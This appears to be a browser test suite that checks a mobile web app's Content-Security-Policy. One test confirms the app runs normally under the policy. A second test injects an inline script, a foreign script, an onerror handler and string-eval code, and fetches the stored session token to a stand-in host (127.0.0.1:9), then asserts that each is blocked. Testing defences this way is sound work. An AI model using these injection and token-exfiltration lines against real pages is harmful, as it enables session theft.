// The app under its security policy: it starts, draws its first frame from
// the early request and walks its screens with nothing blocked, while a
// script that someone manages to put into the page runs nothing and cannot
// send the session token anywhere.
import { describe, expect, it } from "vitest";
import { route, shown, signIn, soon, started, type Phone, type Stack } from "./harness";
import { stackAndPhoneForFile } from "./per-file";

let stack: Stack;
let phone: Phone;
stackAndPhoneForFile((s, p) => ((stack = s), (phone = p)));

const blocked = () => phone.errors.filter((e) => e.startsWith("security policy violation"));

describe("the security policy", () => {
  it("is sent with the page, and the app runs under it with nothing blocked", async () => {
    const { page } = phone;
    const complaints: string[] = [];
    page.on("console", (m) => void (/Policy/.test(m.text()) && complaints.push(m.text())));
    await signIn(page, stack, "worker");
    // The early script at the end of <head> marks the page as it sends the home request.
    await page.addInitScript(() =>
      new MutationObserver(() => {
        if (document.documentElement?.classList.contains("first-frame")) (window as unknown as { earlyRan: boolean }).earlyRan = true;
      }).observe(document, { subtree: true, attributeFilter: ["class"] }),
    );
    const res = await page.goto(stack.urls.app);
    const headers = res!.headers();
    expect(headers["content-security-policy"]).toMatch(/script-src 'self' 'sha256-/);
    expect(headers["x-content-type-options"]).toBe("nosniff");
    await started(page);
    expect(await page.evaluate(() => (window as unknown as { earlyRan?: boolean }).earlyRan)).toBe(true);

    const onView = () => route(page);
    const tap = (text: string) => page.locator("#app .tabbar button", { hasText: text }).click();
    // A project from the home tab, the abroad tab, a recruit notice of the domestic tab: their pictures, their requests.
    await shown(page).locator(".lists-card").first().click();
    await expect.poll(onView, soon).toBe("pages/view/info/info");
    await page.goBack();
    await tap("国外");
    await expect.poll(onView, soon).toBe("pages/tabbar/tabbar-2/tabbar-2");
    await tap("国内");
    await expect.poll(() => page.locator("#app .dom-card").count(), soon).toBeGreaterThan(0);
    await page.locator("#app .dom-card").first().click();
    await expect.poll(onView, soon).toBe("pages/view/cnaInfo/zhaogongInfo");
    await page.waitForLoadState("networkidle");
    const broken = await page.evaluate(() =>
      [...document.images].filter((i) => i.complete && i.currentSrc && i.naturalWidth === 0).map((i) => i.currentSrc),
    );
    expect(broken).toEqual([]);
    // nor a header the browser cannot read
    expect(complaints).toEqual([]);
    expect(phone.errors).toEqual([]);
  });

  it("blocks a script injected into the page, an inline handler, text run as code and a request to elsewhere", async () => {
    const { page } = phone;
    await page.goto(stack.urls.app);
    await started(page);
    const outcome = await page.evaluate(async (elsewhere) => {
      const w = window as unknown as { pwned?: string[] };
      w.pwned = [];
      const inline = document.createElement("script");
      inline.textContent = "window.pwned.push('inline')";
      document.head.append(inline);
      const foreign = document.createElement("script");
      foreign.src = `${elsewhere}/x.js`;
      document.head.append(foreign);
      const holder = document.createElement("div");
      holder.innerHTML = `<img src="x:nothing" onerror="window.pwned.push('onerror')">`;
      document.body.append(holder);
      // Text run as code by the page itself (the browser lets the test's own evaluation do it).
      setTimeout("window.pwned.push('timer text')", 0);
      let sent = "sent";
      try {
        await fetch(`${elsewhere}/?t=${encodeURIComponent(localStorage.getItem("AppUserInfo") ?? "")}`);
      } catch (e) {
        sent = (e as Error).name;
      }
      await new Promise((r) => setTimeout(r, 300));
      return { pwned: w.pwned, sent };
    }, `http://127.0.0.1:9`);
    expect(outcome).toEqual({ pwned: [], sent: "TypeError" });
    const what = () => blocked().map((e) => e.replace("security policy violation: ", "").replace(/\?t=.+$/, "?t=(token)"));
    await expect
      .poll(() => what().sort(), soon)
      .toEqual(
        [
          "script-src-elem blocked inline",
          "script-src-elem blocked http://127.0.0.1:9/x.js",
          "script-src-attr blocked inline",
          "script-src blocked eval",
          "connect-src blocked http://127.0.0.1:9/?t=(token)",
          "img-src blocked x",
        ].sort(),
      );
    phone.errors.length = 0;
  });
});
